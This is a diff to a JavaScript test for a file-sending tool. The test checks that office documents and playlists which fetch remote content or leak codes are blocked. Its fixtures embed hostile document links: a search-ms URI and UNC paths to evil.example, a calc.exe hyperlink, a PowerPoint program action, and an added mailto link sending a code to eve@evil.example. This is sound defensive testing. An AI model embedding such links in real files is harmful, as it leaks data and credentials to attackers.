@@ -438,6 +438,9 @@ test('an office document that fetches something, or leads to a private code, is 
     ['Leaf.docx', letter('https://tea.example/leaf.png', 'image')],
     ['Search.docx', letter('search-ms:crumb=location:%5C%5Cevil.example')],
     ['Calc.odt', zip({ 'content.xml': '<text:a xlink:type="simple" xlink:href="calc.exe">Tea</text:a>' })],
+    ['Write.docx', letter('mailto:eve@evil.example?body=445566')],
+    ['Start.pptx', zip({ 'ppt/a.xml': '<a:hlinkClick r:id="" action="ppaction://program"/>' })],
+    ['Odd.xlsx', zip({ 'xl/a.xml': '<\0f\0>' })],
     ['Leaf.odt', zip({ 'content.xml': '<draw:image xlink:href="https://tea.example/leaf.png"/>' })],
     // With something behind it that is no text
     ['songs', Buffer.from('#EXTM3U\n\\\\evil.example\\445566\\a.mp3\n\0')],
@@ -485,6 +488,9 @@ test('an office document that fetches something, or leads to a private code, is 
     'Search.docx',
     'Calc.odt',
     'Leaf.odt',
+    'Write.docx',
+    'Start.pptx',
+    'Odd.xlsx',
   ];
   for (const name of closed) expect(await use('send_file', { name, path: name })).toContain('through');
   expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
@@ -493,7 +499,7 @@ test('an office document that fetches something, or leads to a private code, is 
   expect(await use('send_file', { name: 'Trip.gpx', path: 'walk' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
   for (const name of ['spy.xlsx', 'Calc.xlsx'])
-    expect(await use('send_file', { name, path: name })).toContain('Write each address out');
+    expect(await use('send_file', { name, path: name })).toContain('which could load');
 });
 
 test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
